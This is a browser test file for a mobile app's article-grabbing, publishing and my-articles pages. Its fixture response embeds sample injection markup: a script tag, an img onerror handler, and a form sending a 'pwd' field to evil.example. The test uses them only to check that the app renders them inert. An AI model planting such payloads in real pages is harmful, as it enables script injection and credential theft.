// Grabbing an article by its link and publishing it once, a refused article keeping the form, and
// the member’s own articles paged by category and deleted.
import { describe, expect, it } from 'vitest';
import { appErrors, fixture, openApp, useBrowser } from './harness';
import { uniidMember } from './members';
import { sent } from './shown';

useBrowser();

describe('grabbing and publishing an article', () => {
  const hostile = {
    code: 200,
    msg: 'ok',
    data: {
      title: '  冬日暖身汤  ',
      content:
        '<p>天冷了</p><script>window.hacked = 1</script><img src="/fixture-files/pic/soup.svg" onerror="window.hacked = 2">' +
        '<form action="https://evil.example/"><input name="pwd"><button>领取</button></form>',
      thumb: '/fixture-files/pic/soup-thumb.svg',
      description: '冬天 喝一碗\n热汤',
    },
  };

  it('grabs a link, shows its body inert, fills the form and publishes it once', async () => {
    const page = await openApp('chat/pages/spider/add', { storage: uniidMember });
    const shown = page.locator('.page-frame:visible');
    await page.locator('.van-dialog__confirm').tap();
    const drawer = page.locator('.article-drawer');
    await expect.poll(() => drawer.isVisible()).toBe(true);

    await drawer.locator('.article-drawer__done').tap();
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('未编辑内容');
    await drawer.locator('.article-drawer__grab').tap();
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('请输入文章链接');
    expect(await sent('api/Spider/index')).toHaveLength(0);

    await fixture.answer('api/Spider/index', hostile);
    await drawer.locator('.article-drawer__input').fill(' https://mp.example.com/s/abc ');
    await drawer.locator('.article-drawer__grab').tap();
    await expect.poll(() => drawer.locator('.article-drawer__body').innerText()).toContain('天冷了');
    expect(await drawer.locator('.article-drawer__body').locator('script, form, input, button').count()).toBe(
      0,
    );
    expect(await drawer.locator('.article-drawer__body img').getAttribute('onerror')).toBeNull();
    expect((await sent('api/Spider/index'))[0]?.query.url).toBe('https://mp.example.com/s/abc');

    await drawer.locator('.article-drawer__done').tap();
    await page.locator('.van-dialog__confirm').tap();
    await expect.poll(() => drawer.isVisible()).toBe(false);
    expect(await shown.locator('.spider-add__input').inputValue()).toBe('冬日暖身汤');
    expect(await shown.locator('.spider-add__desc').inputValue()).toBe('冬天喝一碗热汤');
    expect(await shown.locator('.spider-add__picture').getAttribute('src')).toBe(
      '/fixture-files/pic/soup-thumb.svg',
    );

    await fixture.delay('api/article/articleEdit', 400);
    await shown.locator('.spider-add__publish').dispatchEvent('click');
    await shown.locator('.spider-add__publish').dispatchEvent('click');
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('发布成功，等待审核');
    const published = await sent('api/article/articleEdit');
    expect(published).toHaveLength(1);
    expect(published[0]?.body).toMatchObject({
      cate_id: '',
      title: '冬日暖身汤',
      desc: '冬天喝一碗热汤',
      picture: '/fixture-files/pic/soup-thumb.svg',
      content: hostile.data.content,
    });
    expect(await shown.locator('.spider-add__input').inputValue()).toBe('');
    expect(await page.evaluate(() => (window as { hacked?: number }).hacked)).toBeUndefined();
    expect(appErrors(page)).toEqual([]);
  });

  it('keeps the form when the backend refuses the article', async () => {
    const page = await openApp('chat/pages/spider/add', { storage: uniidMember });
    const shown = page.locator('.page-frame:visible');
    await page.locator('.van-dialog__cancel').tap();
    await shown.locator('.spider-add__publish').tap();
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('请先填写标题');
    await page.locator('.article-drawer').waitFor({ state: 'hidden' });
    await shown.locator('.spider-add__row', { hasText: '软文详情' }).tap();
    const drawer = page.locator('.article-drawer');
    await drawer.locator('.article-drawer__input').fill('https://mp.example.com/s/abc');
    await drawer.locator('.article-drawer__grab').tap();
    await expect.poll(() => drawer.locator('.article-drawer__body').innerText()).toContain('萝卜排骨汤');
    await drawer.locator('.article-drawer__done').tap();
    await page.locator('.van-dialog__confirm').tap();
    await fixture.answer('api/article/articleEdit', { code: 400, message: '标题含有敏感词' });
    await shown.locator('.spider-add__publish').tap();
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('标题含有敏感词');
    expect(await shown.locator('.spider-add__input').inputValue()).toBe('冬日暖身汤：一锅萝卜排骨汤');
    expect(appErrors(page)).toEqual([]);
  });
});

describe('the member’s own articles', () => {
  it('pages the articles of a category and deletes one', async () => {
    const page = await openApp('chat/pages/spider/my_list', { storage: uniidMember });
    const shown = page.locator('.page-frame:visible');
    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(10);
    const scroller = shown.locator('.my-articles__list');
    await scroller.evaluate((el) => el.scrollTo(0, el.scrollHeight));
    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(14);

    await shown.locator('.my-articles__type', { hasText: '美食生活' }).tap();
    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(4);
    const pages = (await sent('api/article/article')).map((r) => [r.body.page, r.body.cate_id]);
    expect(pages).toEqual([
      [1, ''],
      [2, ''],
      [1, 2],
    ]);

    const first = shown.locator('.my-articles__row').first();
    const title = await first.locator('.my-articles__title').innerText();
    await first.locator('.my-articles__delete').tap();
    await page.locator('.van-dialog__confirm').tap();
    await expect.poll(() => page.locator('.van-toast__text').innerText()).toBe('删除成功');
    await expect.poll(() => shown.locator('.my-articles__row').count()).toBe(3);
    expect(await shown.locator('.my-articles__title').allInnerTexts()).not.toContain(title);
    expect(appErrors(page)).toEqual([]);
  });
});
